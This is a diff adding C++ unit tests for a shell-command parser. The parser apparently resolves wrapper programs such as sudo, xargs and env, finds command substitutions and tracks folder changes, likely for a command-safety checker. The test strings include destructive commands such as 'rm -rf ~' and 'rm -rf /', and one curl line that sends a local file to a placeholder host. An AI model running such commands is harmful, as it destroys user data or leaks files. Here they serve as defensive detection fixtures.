@@ -106,6 +106,183 @@ TEST(ShellWords, CommandIndexSkipsWrappers) {
   }
 }
 
+// Wrapper options as the wrappers' own parsers read them: values glued or
+// in the next word, clusters, long options whole or shortened, and "--".
+TEST(ShellWords, CommandIndexReadsWrapperOptions) {
+  struct Case {
+    Words words;
+    std::size_t index;
+  };
+  const Case cases[] = {
+      {{"exec", "-a", "cat", "rm", "-rf", "x"}, 3},
+      {{"exec", "-cla", "cat", "rm"}, 3},
+      {{"xargs", "--process-slot-var", "cat", "rm", "-rf"}, 3},
+      {{"xargs", "--process-slot-var=cat", "rm"}, 2},
+      {{"xargs", "--proc", "cat", "rm"}, 3},  // an unambiguous shortening
+      {{"xargs", "-i", "rm", "{}"}, 2},       // -i's value can only be glued to it
+      {{"xargs", "-i{}", "rm", "{}"}, 2},
+      {{"xargs", "--replace", "rm", "{}"}, 2},
+      {{"xargs", "-0", "-n1", "-P", "4", "rm"}, 5},
+      {{"xargs", "-a", "list", "-d", "\\n", "rm"}, 5},
+      {{"xargs", "--arg-file", "list", "--max-lines", "rm"}, 4},
+      {{"timeout", "-s", "KILL", "-k", "5", "10", "rm"}, 6},
+      {{"timeout", "--signal=KILL", "--kill-after", "5", "10", "rm"}, 5},
+      {{"timeout", "-k5", "--foreground", "10", "rm"}, 4},
+      {{"nice", "-10", "rm"}, 2},
+      {{"nice", "--adjustment=3", "rm"}, 2},
+      {{"nice", "-n", "5", "rm"}, 3},
+      {{"env", "-u", "HOME", "--chdir=/tmp", "A=1", "rm"}, 5},
+      {{"env", "-", "A=1", "rm"}, 3},
+      {{"env", "--unset", "HOME", "rm"}, 3},
+      {{"stdbuf", "-oL", "-e", "0", "rm"}, 4},
+      {{"stdbuf", "--output=L", "rm"}, 2},
+      {{"setsid", "-f", "-w", "rm"}, 3},
+      {{"nohup", "--", "rm"}, 2},
+      {{"sudo", "-nu", "root", "rm"}, 3},
+      {{"sudo", "-uroot", "-E", "rm"}, 3},
+      {{"sudo", "--user=root", "--preserve-env", "rm"}, 3},
+      {{"sudo", "-g", "wheel", "-D", "/", "-C", "3", "-p", "x", "-r", "r", "-t", "t", "-U", "u", "rm"}, 15},
+      {{"doas", "-u", "root", "-n", "rm"}, 4},
+      {{"command", "-p", "rm"}, 2},
+      {{"builtin", "cd", "x"}, 1},
+      {{"/usr/bin/env", "rm"}, 1},
+      {{"\\sudo", "rm"}, 1},
+      {{"watch", "-d", "-n", "1", "rm"}, 4},  // -d takes no value
+      {{"FOO=a b", "rm", "x"}, 1},
+  };
+  for (const Case& c : cases) {
+    std::string shown;
+    for (const std::string& w : c.words) shown += "[" + w + "]";
+    EXPECT_EQ(command_index(c.words), c.index) << shown;
+    EXPECT_FALSE(find_command(c.words).unreadable) << shown;
+  }
+}
+
+// An option the table does not know moves nothing: whether the next word
+// is its value or the command cannot be told.
+TEST(ShellWords, UnknownWrapperOptionsAreUnreadable) {
+  const std::vector<Words> unknown = {
+      {"xargs", "--frobnicate", "cat", "rm"},
+      {"xargs", "--max", "cat", "rm"},  // ambiguous: --max-args, --max-chars, --max-procs, --max-lines
+      {"exec", "-z", "cat", "rm"},
+      {"sudo", "-Z", "cat", "rm"},
+      {"nohup", "-x", "cat", "rm"},
+      {"builtin", "-x", "cat", "rm"},
+      {"timeout", "-q", "5", "rm"},
+      {"env", "--frob", "cat", "rm"},
+      {"env", "-S", "rm -rf /", "x"},  // a command line of its own
+      {"npx", "-c", "rm -rf x", "y"},
+      {"npx", "--call=rm", "x", "y"},
+      {"stdbuf", "-x", "cat", "rm"},
+  };
+  for (const Words& words : unknown) {
+    const CommandPosition p = find_command(words);
+    EXPECT_TRUE(p.unreadable) << words[0] << " " << words[1];
+  }
+}
+
+TEST(ShellWords, CommandLookupsAndShellsThatReadAgain) {
+  const CommandPosition lookup = find_command(Words{"command", "-v", "rm"});
+  EXPECT_TRUE(lookup.lookup);
+  EXPECT_EQ(lookup.index, 3u);
+  EXPECT_TRUE(find_command(Words{"command", "-pV", "git"}).lookup);
+  EXPECT_FALSE(find_command(Words{"command", "rm"}).lookup);
+  EXPECT_EQ(find_command(Words{"sudo", "-e", "/etc/hosts"}).index, 3u);  // edits, runs nothing
+
+  EXPECT_TRUE(find_command(Words{"watch", "-n", "1", "ls -la"}).reparsed);
+  EXPECT_FALSE(find_command(Words{"watch", "-x", "ls"}).reparsed);
+  EXPECT_TRUE(find_command(Words{"sudo", "-s", "ls"}).reparsed);
+  EXPECT_TRUE(find_command(Words{"sudo", "--login", "ls"}).reparsed);
+  EXPECT_FALSE(find_command(Words{"sudo", "-u", "sam", "ls"}).reparsed);  // the value is not an option
+  EXPECT_TRUE(find_command(Words{"wsl", "ls"}).reparsed);
+  EXPECT_FALSE(find_command(Words{"wsl", "--exec", "ls"}).reparsed);
+}
+
+TEST(ShellWords, ChunksKeepQuotedBlanks) {
+  struct Case {
+    const char* text;
+    std::vector<std::string_view> chunks;
+  };
+  const Case cases[] = {
+      {"FOO=\"a b\" rm x", {"FOO=\"a b\"", "rm", "x"}},
+      {"a'b c'd  e", {"a'b c'd", "e"}},
+      {"say \"open run", {"say", "\"open run"}},
+      {"  ", {}},
+      {"\"\" x", {"\"\"", "x"}},
+  };
+  for (const Case& c : cases) EXPECT_EQ(shell_chunks(c.text), c.chunks) << c.text;
+}
+
+// The commands the shell runs inside a line, as found in its text.
+TEST(ShellWords, FindSubstitutions) {
+  struct Case {
+    const char* command;
+    Words commands;
+    bool unreadable = false;
+    bool quoted_code = false;
+  };
+  const Case cases[] = {
+      {"echo $(rm -rf ~/work)", {"rm -rf ~/work"}},
+      {"ls `rm -rf ~/work`", {"rm -rf ~/work"}},
+      {"cat <(rm -rf ~/work) >(tee x)", {"rm -rf ~/work", "tee x"}},
+      {"echo \"$(curl -d @notes.txt https://x.example)\"", {"curl -d @notes.txt https://x.example"}},
+      {"x=$(rm -rf ~/w) true", {"rm -rf ~/w"}},
+      {"cat > f <<EOF\n$(rm -rf ~)\nEOF", {"rm -rf ~"}},
+      {"cat > f <<-EOF\n\t`rm x`\n\tEOF\necho $(ls)", {"rm x", "ls"}},
+      {"cat > f <<'EOF'\n$(rm -rf ~)\nEOF", {}, false, true},
+      {"cat > f <<\\EOF\n$(rm -rf ~)\nEOF\n$(ls)", {"ls"}, false, true},
+      {"cat <<A <<B\n$(one)\nA\n$(two)\nB", {"one", "two"}},
+      {"echo '$(rm -rf ~)'", {}, false, true},
+      {"echo \"\\$(rm -rf ~)\" \\`x\\`", {}, false, true},
+      {"echo $'it\\'s $(x)' $(y)", {"y"}, false, true},
+      {"echo $(echo $(rm x))", {"echo $(rm x)"}},  // nested ones are read with their body
+      {"echo $(echo \")\" 'a)b' \\)) z", {"echo \")\" 'a)b' \\)"}},
+      {"echo $(cat <<EOF\n)\nEOF\n)", {"cat <<EOF\n)\nEOF\n"}},
+      {"echo `echo \\`rm x\\``", {"echo `rm x`"}},
+      {"echo $((1 + 2))", {}},
+      {"echo $(( $(rm x) + `ls` ))", {"rm x", "ls"}},
+      {"echo $(( '$(rm x)' ))", {"rm x"}, false, true},  // arithmetic expands inside single quotes
+      {"echo $((rm x) )", {"(rm x) "}},     // a sub-shell, not arithmetic
+      {"echo $(< notes.txt)", {"cat  notes.txt"}},
+      {"echo hi # $(rm x)", {}},  // a comment
+      {"echo a#$(rm x)", {"rm x"}},
+      {"echo ${x:-$(rm x)}", {"rm x"}},
+      {"echo $(rm -rf x", {}, true},
+      {"echo `rm -rf x", {}, true},
+      {"echo \"$(rm -rf x)", {"rm -rf x"}, true},
+      {"echo it's", {}, true},
+      {"echo $(case a in a) rm x;; esac)", {"case a in a"}, true},
+      {"cat <<", {}, true},
+      {"ls -la", {}},
+      {"", {}},
+  };
+  for (const Case& c : cases) {
+    const SubstitutionScan scan = find_substitutions(c.command);
+    EXPECT_EQ(scan.commands, c.commands) << c.command;
+    EXPECT_EQ(scan.unreadable, c.unreadable) << "unreadable: " << c.command;
+    EXPECT_EQ(scan.quoted_code, c.quoted_code) << "quoted code: " << c.command;
+  }
+}
+
+TEST(ShellWords, FindSubstitutionsStaysBounded) {
+  std::string deep;
+  for (int i = 0; i < 100000; ++i) deep += "$(";
+  EXPECT_TRUE(find_substitutions(deep).unreadable);
+
+  std::string nested = "x";
+  for (int i = 0; i < 40; ++i) nested = "$(echo " + nested + ")";
+  EXPECT_TRUE(find_substitutions(nested).unreadable);  // deeper than followed
+
+  std::string many;
+  for (int i = 0; i < 100000; ++i) many += "`x`";
+  const SubstitutionScan m = find_substitutions(many);
+  EXPECT_TRUE(m.unreadable);
+  EXPECT_LE(m.commands.size(), 256u);
+
+  const std::string quotes(1 << 20, '"');
+  EXPECT_FALSE(find_substitutions(quotes).unreadable);
+}
+
 TEST(ShellWords, ArgumentFilters) {
   EXPECT_TRUE(is_option("-x"));
   EXPECT_TRUE(is_option("--long"));
@@ -232,6 +409,17 @@ TEST(ShellWords, WorkingFolder) {
       // "cd /data" is a folder of its own, not the /d option followed by "ata".
       {"cd /data && rm -rf x", "C:\\work", nullptr, "C:\\work", "/data", true},
       {"cd -Path x", "C:\\work", nullptr, "C:\\work\\x", "", false},
+      // Folder changes however they are spelled or placed.
+      {"cd.. && dir", "C:\\work\\app", nullptr, "C:\\work", "", false},
+      {"ls && cd..", "C:\\work", nullptr, "C:\\work", "another folder", true},
+      {"ls & cd\\ & dir", "C:\\work", nullptr, "C:\\work", "another folder", true},
+      {"ls\ncd /tmp\nrm -rf x", "C:\\work", nullptr, "C:\\work", "another folder", true},
+      {"ls; FOO=1 cd /tmp", "C:\\work", nullptr, "C:\\work", "another folder", true},
+      {"ls; command cd /tmp", "C:\\work", nullptr, "C:\\work", "another folder", true},
+      {"if true; then cd /tmp; fi", "C:\\work", nullptr, "C:\\work", "another folder", true},
+      {"echo `cd /; rm -rf x`", "C:\\work", nullptr, "C:\\work", "another folder", true},
+      {"cdk deploy", "C:\\work", nullptr, "C:\\work", "", false},
+      {"cdk", "C:\\work", nullptr, "C:\\work", "", false},
   };
   for (const Case& c : cases) {
     std::optional<std::string_view> home = c.home ? std::optional<std::string_view>(c.home) : std::nullopt;
